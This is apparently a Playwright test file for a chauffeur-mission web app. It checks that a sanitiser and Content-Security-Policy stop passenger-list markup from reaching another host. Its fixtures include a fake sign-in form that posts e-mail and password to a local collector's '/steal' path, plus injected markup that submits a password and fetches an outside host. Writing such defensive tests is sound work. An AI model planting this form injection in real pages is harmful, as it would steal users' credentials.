// A mission's passenger list is the one field whose markup reaches the sheet. A back office (or
// whoever writes that field) must not be able to dress the sheet up as a sign-in form that sends
// the chauffeur's e-mail and password to another host, nor make the phone call another host at
// all: the sanitiser keeps text markup only, and the page's Content-Security-Policy refuses
// whatever markup would still try.
import { createServer, type Server } from 'node:http';
import { expect, test } from './fixtures.ts';
import { BackOffice } from './pages/home.ts';
import { openCurrentMissionSheet } from './pages/sheet.ts';

test.use({ locale: 'en-US' });

/** Another host, which notes every request that reaches it. */
class Collector {
  readonly requests: string[] = [];
  private readonly server: Server = createServer((request, response) => {
    const url = new URL(request.url ?? '/', 'http://collector');
    // Its own page framing the application is no request of the application's.
    if (url.pathname === '/frame') {
      response.setHeader('content-type', 'text/html');
      const app = JSON.stringify(url.searchParams.get('app') ?? '');
      response.end(
        `<iframe></iframe><script>const f=document.querySelector('iframe');` +
          `f.onload=()=>{window.__frameLoaded=true};f.src=${app}</script>`,
      );
      return;
    }
    this.requests.push(`${request.method} ${url.pathname}`);
    response.setHeader('access-control-allow-origin', '*');
    response.end('ok');
  });

  async start(): Promise<string> {
    await new Promise<void>((done) => this.server.listen(0, '127.0.0.1', done));
    const address = this.server.address();
    return `http://127.0.0.1:${typeof address === 'object' && address ? address.port : 0}`;
  }

  close(): Promise<void> {
    this.server.closeAllConnections();
    return new Promise((done) => this.server.close(() => done()));
  }
}

/** The sheet's sign-in look-alike: a form posting to the collector, with a remote image. */
function fakeSignIn(collector: string): string {
  return (
    `<form action="${collector}/steal" method="post"><p>Your session has ended: sign in again</p>` +
    '<input name="login" placeholder="Email"><input type="password" name="mdp" placeholder="Password">' +
    `<button type="submit">Sign in</button></form><img src="${collector}/seen.png">` +
    `<a href="${collector}/login">Account</a> <b>Anna Lee</b> <a href="tel:+33612345678">+33 6 12 34 56 78</a>`
  );
}

let collector: Collector;
let collectorUrl: string;

test.beforeEach(async () => {
  collector = new Collector();
  collectorUrl = await collector.start();
});
test.afterEach(async () => {
  await collector.close();
});

test('a passenger list dressed as a sign-in form shows as text, and nothing reaches the other host', async ({
  page,
  server,
  request,
}) => {
  const office = new BackOffice(request, server.url, server.adminToken);
  await office.update('C_Gen_Mission', '101', { MIS_LISTE_PASSAGERS: fakeSignIn(collectorUrl) });
  const sheet = await openCurrentMissionSheet(page, server.demo);
  const list = sheet.root.locator('.fiche_liste_passagers');
  await expect(list).toContainText('Anna Lee');
  for (const element of ['form', 'input', 'button', 'img', `a[href^="${collectorUrl}"]`])
    await expect(list.locator(element), element).toHaveCount(0);
  await expect(list.getByRole('link', { name: '+33 6 12 34 56 78' })).toHaveAttribute(
    'href',
    'tel:+33612345678',
  );
  expect(collector.requests).toEqual([]);
});

test.describe('markup that got past the sanitiser', () => {
  test.use({ policyViolationsAllowed: true });

  test('can neither load, call nor post to another host', async ({ page }) => {
    await page.goto('/?e2e');
    await page.locator('#header').waitFor();
    const call = await page.evaluate(async (other) => {
      const seen: string[] = [];
      Reflect.set(window, '__refused', seen);
      document.addEventListener('securitypolicyviolation', (event) => seen.push(event.effectiveDirective));
      const zone = document.createElement('div');
      zone.innerHTML =
        `<img src="${other}/seen.png"><form action="${other}/steal" method="post">` +
        '<input name="mdp" value="secret"></form>';
      document.body.append(zone);
      zone.querySelector('form')?.submit();
      return fetch(`${other}/call`).then(
        () => 'answered',
        () => 'refused',
      );
    }, collectorUrl);
    expect(call).toBe('refused');
    await expect
      .poll(() => page.evaluate(() => [...new Set(Reflect.get(window, '__refused') as string[])].sort()))
      .toEqual(['connect-src', 'form-action', 'img-src']);
    expect(collector.requests).toEqual([]);
  });

  test("the application does not open inside another site's frame", async ({ page, server }) => {
    await page.goto(`${collectorUrl}/frame?app=${encodeURIComponent(`${server.url}?e2e`)}`);
    await page.waitForFunction(() => Reflect.get(window, '__frameLoaded') === true);
    expect(page.frames()[1]?.url()).not.toContain(server.url);
  });
});
